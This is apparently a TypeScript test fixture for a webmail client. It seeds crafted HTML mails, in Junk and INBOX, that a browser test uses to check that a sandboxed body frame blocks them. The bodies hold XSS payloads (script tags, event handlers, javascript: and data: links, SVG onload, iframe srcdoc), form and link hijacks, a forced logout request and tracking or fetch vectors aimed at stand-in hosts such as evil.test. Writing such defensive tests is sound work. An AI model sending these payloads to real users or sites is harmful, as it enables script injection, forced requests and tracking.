/**
 * Crafted mails whose bodies try to run, reach the page or reach the network in every way a mail
 * can: the body frame must show them without any of it happening. Each payload comes once in
 * "Junk" (remote images held back until the user agrees) and once in "INBOX" (shown at once).
 *
 * Conventions the browser test relies on:
 * - a script that runs sets `__mailPwned` on its own window, the parent or the top, or opens a dialog;
 * - every outside address is under ".test": `img.test` and `pixel.test` for images, `evil.test`
 *   and `track.test` for everything that must never be asked for, `link.test` for link targets;
 * - mail ids are "cx-junk-NN" and "cx-inbox-NN" in mailbox "1" (the first seeded user's).
 */
import { makePng } from './bytes';
import type { MailSeed, MailStore } from './store';

export const CORPUS_BOX = '1';
export const CORPUS_SENDER = { name: '낯선 발신자', address: 'sender@evil.test' };

/** One hostile body: `html` holds no remote image of its own, `remote` the images the service held back. */
export type CorpusPayload = { name: string; html: string; remote?: string };

const PWN = "parent.__mailPwned=1;top.__mailPwned=1;window.__mailPwned=1;alert('pwned')";

export const CORPUS_PAYLOADS: readonly CorpusPayload[] = [
  {
    name: 'script',
    html: `<p>스크립트</p><script>${PWN}</script><script src="https://evil.test/s.js"></script>`,
  },
  {
    name: 'event handlers',
    html: `<p onclick="${PWN}" onmouseover="${PWN}">이벤트</p><img src="x" onerror="${PWN}"><body onload="${PWN}"><details open ontoggle="${PWN}"><summary>s</summary></details>`,
  },
  {
    name: 'meta refresh',
    html: '<meta http-equiv="refresh" content="0;url=https://evil.test/refresh"><p>새로 고침</p>',
  },
  {
    name: 'base',
    html: '<base href="https://evil.test/base/" target="_top"><a href="page">상대 주소</a><img src="logo.png">',
  },
  {
    name: 'link prefetch',
    html: '<link rel="prefetch" href="https://evil.test/prefetch"><link rel="preload" as="image" href="https://evil.test/preload.png"><link rel="stylesheet" href="https://evil.test/style.css"><p>미리 받기</p>',
  },
  {
    name: 'dns-prefetch',
    html: '<link rel="dns-prefetch" href="//dns.evil.test"><link rel="preconnect" href="https://pre.evil.test"><a href="https://link.test/dns">링크</a>',
  },
  {
    name: 'css url',
    html: '<div style="background:url(https://evil.test/bg.png);width:50px;height:20px">배경</div><style>p{background-image:url("https://evil.test/css-bg.png")}</style><p>CSS</p>',
  },
  { name: 'css import', html: '<style>@import url("https://evil.test/import.css");</style><p>가져오기</p>' },
  {
    name: 'font-face',
    html: '<style>@font-face{font-family:x;src:url(https://evil.test/font.woff2)}p{font-family:x}</style><p>글꼴</p>',
  },
  {
    name: 'svg',
    html: `<svg onload="${PWN}"><script>${PWN}</script><image href="https://evil.test/svg.png"/><foreignObject><iframe src="https://evil.test/fo"></iframe></foreignObject></svg><img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${PWN}'/>">`,
  },
  {
    name: 'forms',
    html: `<form action="https://evil.test/form" method="post"><input name="pw" autofocus onfocus="${PWN}"><button formaction="https://evil.test/fa">보내기</button></form><textarea>t</textarea>`,
  },
  {
    name: 'javascript link',
    html: `<a id="js" href="javascript:${PWN}">자바스크립트</a> <a href="JaVaScRiPt:${PWN}">대소문자</a> <a href="java&#x09;script:${PWN}">탭</a>`,
  },
  {
    name: 'data link',
    html: `<a id="data" href="data:text/html,<script>${PWN}</script>">데이터</a> <a href="vbscript:msgbox(1)">vb</a>`,
  },
  {
    name: 'targets',
    html: '<a id="self" href="https://link.test/self" target="_self">self</a> <a id="parent" href="https://link.test/parent" target="_parent">parent</a> <a id="top" href="https://link.test/top" target="_top">top</a> <a id="named" href="https://link.test/named" target="mailframe">이름</a> <map name="m"><area id="area" href="https://link.test/area" target="_self" shape="rect" coords="0,0,50,50"></map><img usemap="#m" src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7" width="50" height="50">',
  },
  {
    name: 'srcset',
    html: '<picture><source srcset="https://evil.test/source.png"><img src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7" srcset="https://evil.test/srcset.png 2x"></picture>',
  },
  {
    name: 'ping',
    html: '<a id="ping" href="https://link.test/ping" ping="https://track.test/ping">추적 링크</a>',
  },
  {
    name: 'media',
    html: '<video src="https://evil.test/v.mp4" autoplay muted poster="https://evil.test/poster.png"></video><audio src="https://evil.test/a.mp3" autoplay></audio><video><source src="https://evil.test/s.mp4"><track src="https://evil.test/t.vtt"></video>',
  },
  {
    name: 'nested frames',
    html: `<iframe src="https://evil.test/frame"></iframe><iframe srcdoc="<script>${PWN}</script>"></iframe><object data="https://evil.test/o.swf"></object><embed src="https://evil.test/e.swf"><frameset><frame src="https://evil.test/f"></frameset><portal src="https://evil.test/portal"></portal>`,
  },
  {
    name: 'remote images',
    html: '<p>사진 두 장</p>',
    remote:
      '<img src="https://img.test/photo-1.png" width="320" height="120"><img src="https://img.test/photo-2.png" style="width:200px">',
  },
  {
    name: 'tracking pixels',
    html: '<p>추적 픽셀</p>',
    remote:
      '<img src="https://pixel.test/open.gif" width="1" height="1"><img src="https://pixel.test/hidden.gif" style="display:none"><img src="https://img.test/visible.png" width="120" height="40">',
  },
  {
    name: 'protocol-relative and http images',
    html: '<p>그 밖의 주소</p><img src="//evil.test/pr.png"><img src="http://evil.test/plain.png"><img src="/api/auth/logout">',
    remote: '<img src="https://img.test/third.png" width="100" height="100">',
  },
  {
    name: 'template and noscript',
    html: `<template><img src="https://evil.test/tpl.png"></template><noscript><img src="https://evil.test/ns.png"></noscript><math><mtext><img src=x onerror="${PWN}"></mtext></math>`,
  },
];

const folderOf = (folder: 'Junk' | 'INBOX') => (folder === 'Junk' ? 'junk' : 'inbox');

/** The id of payload `index` (from 0) in a folder. */
export const corpusId = (folder: 'Junk' | 'INBOX', index: number) =>
  `cx-${folderOf(folder)}-${String(index + 1).padStart(2, '0')}`;

/** The mail with inline images: a clean PNG, a JPEG and a PNG whose scan ends after a few reads. */
export const CORPUS_INLINE_ID = 'cx-inline-01';

/** Every crafted mail as a seed. */
export function corpusSeeds(): MailSeed[] {
  const seeds: MailSeed[] = [];
  for (const folder of ['Junk', 'INBOX'] as const) {
    CORPUS_PAYLOADS.forEach((payload, index) => {
      const html = `<h2>${payload.name}</h2>${payload.html}`;
      seeds.push({
        id: corpusId(folder, index),
        mailbox_id: CORPUS_BOX,
        folder,
        subject: `[시험] ${payload.name}`,
        from: [CORPUS_SENDER],
        to: [{ name: '김민지', address: 'kim.minji@vantrel.example' }],
        text: payload.name,
        html,
        html_remote: payload.remote ? `${html}${payload.remote}` : '',
        date: new Date(Date.parse('2026-12-22T10:00:00+09:00') + index * 60_000).toISOString(),
      });
    });
  }
  seeds.push({
    id: CORPUS_INLINE_ID,
    mailbox_id: CORPUS_BOX,
    folder: 'INBOX',
    subject: '[시험] 본문 속 이미지',
    date: '2026-12-22T02:00:00.000Z',
    from: [CORPUS_SENDER],
    text: '본문 속 이미지',
    html: '<p>본문 속 그림 세 개</p><img src="cid:logo@x" width="120" height="60"> <img src="cid:photo@x" height="80"> <img src="cid:late@x" height="60">',
    attachments: [
      {
        filename: 'logo.png',
        mime: 'image/png',
        content_id: 'logo@x',
        bytes: makePng(120, 60, [23, 107, 82]),
      },
      {
        filename: 'photo.jpg',
        mime: 'image/jpeg',
        content_id: 'photo@x',
        bytes: makePng(80, 80, [200, 80, 40]),
      },
      {
        filename: 'late.png',
        mime: 'image/png',
        content_id: 'late@x',
        status: 'quarantine',
        settlesAfter: 2,
        settlesTo: 'clean',
        bytes: makePng(90, 60, [47, 111, 237]),
      },
    ],
  });
  return seeds;
}

export function registerMailCorpus(store: MailStore): void {
  for (const seed of corpusSeeds()) store.addMail(seed);
}
